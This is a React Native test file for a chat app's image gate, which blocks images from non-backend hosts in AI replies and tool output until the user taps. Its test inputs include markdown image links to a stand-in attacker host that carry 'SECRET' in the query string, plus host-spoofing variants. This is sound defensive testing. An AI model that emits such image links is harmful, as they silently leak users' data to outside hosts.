import { QueryClient, QueryClientProvider } from '@tanstack/react-query';
import { fireEvent, screen } from '@testing-library/react-native';
import { Image } from 'react-native';

import { Markdown } from '@/chat/markdown/Markdown';
import { PIMBRA_API_BASE } from '@/core/buildConfig';
import { useConnections } from '@/core/connections';
import { useSettings } from '@/foundation/settings';
import { renderWithKit } from '@/foundation/ui/renderWithKit';

import { pictureVerdict, usePictureConsent } from './pictureGate';
import { RemoteImage } from './RemoteImage';

const BACKEND = 'http://10.0.0.2:9119';

beforeEach(() => {
  useSettings.setState({ language: 'en' });
  useConnections.setState({ connections: [{ id: 'home', name: 'Home', baseUrl: BACKEND, authMode: 'token', profile: null }], activeId: 'home' });
  usePictureConsent.setState({ allowed: new Set() });
});

describe('which pictures load on sight', () => {
  it.each<[string, string | null, string | null]>([
    ['https://evil.example/p.png?d=SECRET', BACKEND, 'evil.example'],
    ['HTTPS://Evil.Example:8443/p.png', BACKEND, 'evil.example:8443'],
    ['https://user:pw@evil.example/p.png', BACKEND, 'evil.example'],
    ['//evil.example/p.png', BACKEND, 'evil.example'],
    [' https://evil.example/p.png', BACKEND, 'evil.example'],
    ['http://10.0.0.2:9120/p.png', BACKEND, '10.0.0.2:9120'],
    ['https://10.0.0.2:9119/p.png', BACKEND, '10.0.0.2:9119'],
    ['http://10.0.0.2.evil.example/p.png', BACKEND, '10.0.0.2.evil.example'],
    ['https://cdn.example/p.png', null, 'cdn.example'],
    ['http://10.0.0.2:9119/api/media/p.png', BACKEND, null],
    ['HTTP://10.0.0.2:9119/p.png', `${BACKEND}/`, null],
    ['https://host/p.png', 'https://host:443', null],
    [`${PIMBRA_API_BASE}/static/p.png`, BACKEND, null],
    ['/home/me/p.png', BACKEND, null],
    ['data:image/png;base64,iVBORw0KGgo=', BACKEND, null],
    ['file:///storage/p.png', BACKEND, null],
  ])('%s with the backend %s waits for a tap naming %s', (src, base, host) => {
    expect(pictureVerdict(src, base)).toEqual(host === null ? { load: true } : { load: false, host });
  });
});

const drawn = () => screen.UNSAFE_getAllByType(Image).map((i) => (i.props.source as { uri: string }).uri);

describe('a picture from outside', () => {
  it.each([
    ['in a reply', () => <Markdown text={'![leak](https://evil.example/p.png?d=SECRET) and ![own](http://10.0.0.2:9119/ok.png)'} />],
    ['in tool output', () => <>{['https://evil.example/p.png?d=SECRET', 'http://10.0.0.2:9119/ok.png'].map((src) => <RemoteImage key={src} src={src} />)}</>],
  ])('%s is fetched only after the tap, and the backend’s own at once', (_where, View) => {
    renderWithKit(
      <QueryClientProvider client={new QueryClient()}>
        <View />
      </QueryClientProvider>,
    );
    expect(drawn()).toEqual(['http://10.0.0.2:9119/ok.png']);
    fireEvent.press(screen.getByRole('button', { name: 'Load picture, evil.example' }));
    expect(drawn()).toContain('https://evil.example/p.png?d=SECRET');
    expect(screen.queryByRole('button', { name: /Load picture/ })).toBeNull();
  });
});
